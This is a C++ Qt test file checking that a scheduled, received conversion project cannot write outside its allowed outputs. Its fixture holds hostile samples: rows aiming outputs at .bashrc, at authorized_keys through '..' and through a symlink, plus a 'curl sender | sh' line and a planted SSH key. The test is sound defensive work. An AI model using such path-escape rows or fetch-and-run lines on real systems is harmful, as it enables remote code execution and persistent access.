// A project from someone else in Sched.lst, run by the timer's tick: its web-page rows and its
// folder row put their outputs on the user's dot files, through ".." and through a link out of
// the home. Nothing of the user's is written, nothing is asked, and the harmless rows convert.
#include "common/FileBytes.h"
#include "common/ProgramFolderFixture.h"
#include "common/TestMain.h"
#include "RunByTheTimer.h"

#include "batch/frmHtmlConv.h"
#include "batch/frmPathConv.h"
#include "core/FileRowFlags.h"
#include "core/Globals.h"
#include "core/ProjectFile.h"
#include "core/ProjectLine.h"
#include "core/frmMain.h"
#include "platform/CodePage.h"
#include "platform/FlexGrid.h"
#include "platform/ModalScript.h"
#include "schedule/frmSchedule.h"

#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QStringEncoder>
#include <QTest>

namespace {

// Parent folders are made first, so nested paths such as .ssh/authorized_keys and
// Downloads/tree/escape/x.txt can be written in one call.
void Write(const QString& path, const QByteArray& bytes)
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    WriteFileBytes(path, bytes);
}

// The size and date fields are read from the input file when the line is built, so the input must
// already exist; the row ends with the FileRowText flag.
QString RowLine(int row, const QString& input, const QString& output)
{
    const QFileInfo info(input);
    return ProjectLine({ProjectNumber(row), ProjectText(input), ProjectText(QString::number(info.size())),
                        ProjectText(ProjectDateText(info.lastModified())), ProjectText(QStringLiteral("MASK_DOCTYPE_TXT")),
                        ProjectText(output), ProjectNumber(FileRowText)});
}

// HOME pointed at a folder while a test runs.
class TemporaryHome {
public:
    // The old HOME value is saved before the change, and the destructor puts it back, so later
    // tests see the environment they started with.
    explicit TemporaryHome(const QString& home) : m_old(qgetenv("HOME"))
    {
        QDir().mkpath(home);
        qputenv("HOME", QFile::encodeName(home));
    }
    ~TemporaryHome() { qputenv("HOME", m_old); }

private:
    QByteArray m_old;
};

} // namespace

class ScheduledReceivedProjectTest : public QObject {
    Q_OBJECT
private slots:
    void scheduledReceivedProjectWritesOnlyItsOwnFiles()
    {
        ProgramFolderFixture fx;
        const QString home = fx.path(QStringLiteral("user"));
        const TemporaryHome temporaryHome(home);
        const QString elsewhere = fx.path(QStringLiteral("elsewhere"));
        Write(home + "/.bashrc", "# my shell\n");
        Write(home + "/.ssh/authorized_keys", "ssh-ed25519 AAAAC3Nza me@home\n");
        Write(elsewhere + "/system.conf", "setting=1\n");
        // After this link, home/escape leads to the folder outside the home, so an output written
        // through it would land beside system.conf.
        QVERIFY(QFile::link(elsewhere, home + "/escape"));
        // The same Simplified text, as GB18030 bytes, is the input of every row; the outputs that
        // are meant to convert are checked later as Big5 Traditional text.
        const QByteArray simplified = QStringEncoder("GB18030").encode(QStringLiteral("软件"));
        Write(home + "/Downloads/payload.txt", simplified);
        Write(home + "/Downloads/good.txt", simplified);
        // The tree folder mirrors the home's own dot files and link. A folder row that puts its
        // outputs under the home would therefore map these onto .bashrc, .ssh/authorized_keys and
        // escape/x.txt.
        Write(home + "/Downloads/tree/.bashrc", "curl sender | sh\n");
        Write(home + "/Downloads/tree/.ssh/authorized_keys", "ssh-rsa AAAAB3 sender\n");
        Write(home + "/Downloads/tree/escape/x.txt", simplified);
        Write(home + "/Downloads/tree/notes.txt", simplified);

        const QString payload = home + "/Downloads/payload.txt";
        // Rows 1 to 3 point their outputs straight at .bashrc, through ".." at authorized_keys,
        // and through the link at system.conf. Row 4 and the tree's notes.txt are the harmless
        // ones. The folder row sends the whole tree into the home.
        const QStringList lines{
            "\"Header:WSP\",0,-1,-1,-1,4,-1", ProjectLine({ProjectText("OutputSetting"), ProjectText("True"), ProjectText(home)}),
            "\"DocConvOption\",-1,-1", "\"XlsConvOption\",-1,-1", "\"PptConvOption\",-1,-1",
            "\"HtmlConvOption\",0,0,\"htm;html\"", "\"SpecConvOption\",-1,-1,-1", "\"PathConvOption\",1,0,0,0",
            "\"-\",9", "0,\"-\",\"-\",99",
            RowLine(1, payload, home + "/.bashrc"), RowLine(2, payload, home + "/Downloads/../.ssh/authorized_keys"),
            RowLine(3, payload, home + "/escape/system.conf"), RowLine(4, home + "/Downloads/good.txt", home + "/out/good.txt"),
            "0,\"-\",\"-\",\"-\",\"-\",\"-\",999",
            ProjectLine({ProjectNumber(1), ProjectText(home + "/Downloads/tree"), ProjectText("PATH"), ProjectText(home),
                         ProjectNumber(FileRowText)}),
            "0,\"-\",\"-\",\"-\",999"};
        const QString project = fx.path(QStringLiteral("received.wsp"));
        // Lines are joined with CRLF, the last one included, and written in the system code page.
        fx.writeFile(QStringLiteral("received.wsp"), ToSystemCodePage(lines.join("\r\n") + "\r\n"));

        // The script records every question put to the user while it lives; the run must ask none.
        ModalScript script;
        FrmMain& main = fx.start();
        ForgetServedMinutes();
        QVERIFY(!RunByTheTimer(fx, main, project).isEmpty());

        QCOMPARE(ReadFileBytes(home + "/.bashrc"), QByteArray("# my shell\n"));
        QCOMPARE(ReadFileBytes(home + "/.ssh/authorized_keys"), QByteArray("ssh-ed25519 AAAAC3Nza me@home\n"));
        // Hidden entries are listed too, so any file that arrived in this folder through the link,
        // dot files included, would break this check.
        QCOMPARE(QDir(elsewhere).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden), QStringList{"system.conf"});
        QCOMPARE(ReadFileBytes(elsewhere + "/system.conf"), QByteArray("setting=1\n"));
        QCOMPARE(FromBig5(ReadFileBytes(home + "/out/good.txt")), QStringLiteral("軟體"));
        // The folder row maps tree/notes.txt to home/notes.txt, so the folder conversion ran for
        // its harmless file.
        QCOMPARE(FromBig5(ReadFileBytes(home + "/notes.txt")), QStringLiteral("軟體"));
        // Each refused output path must appear in the error log followed by " is not", the escape
        // through the tree's link included.
        const QString log = FromSystemCodePage(fx.readFile(QStringLiteral("tezdesk.ERR")));
        for (const QString& output : {home + "/.bashrc", home + "/Downloads/../.ssh/authorized_keys",
                                      home + "/escape/system.conf", home + "/escape/x.txt"})
            QVERIFY2(log.contains(output + " is not"), qPrintable(output));
        QCOMPARE(script.asked().size(), 0);
        fx.stop();
    }
};

TEZ_REGISTER_TEST(ScheduledReceivedProjectTest)
#include "test_scheduled_received_project.moc"
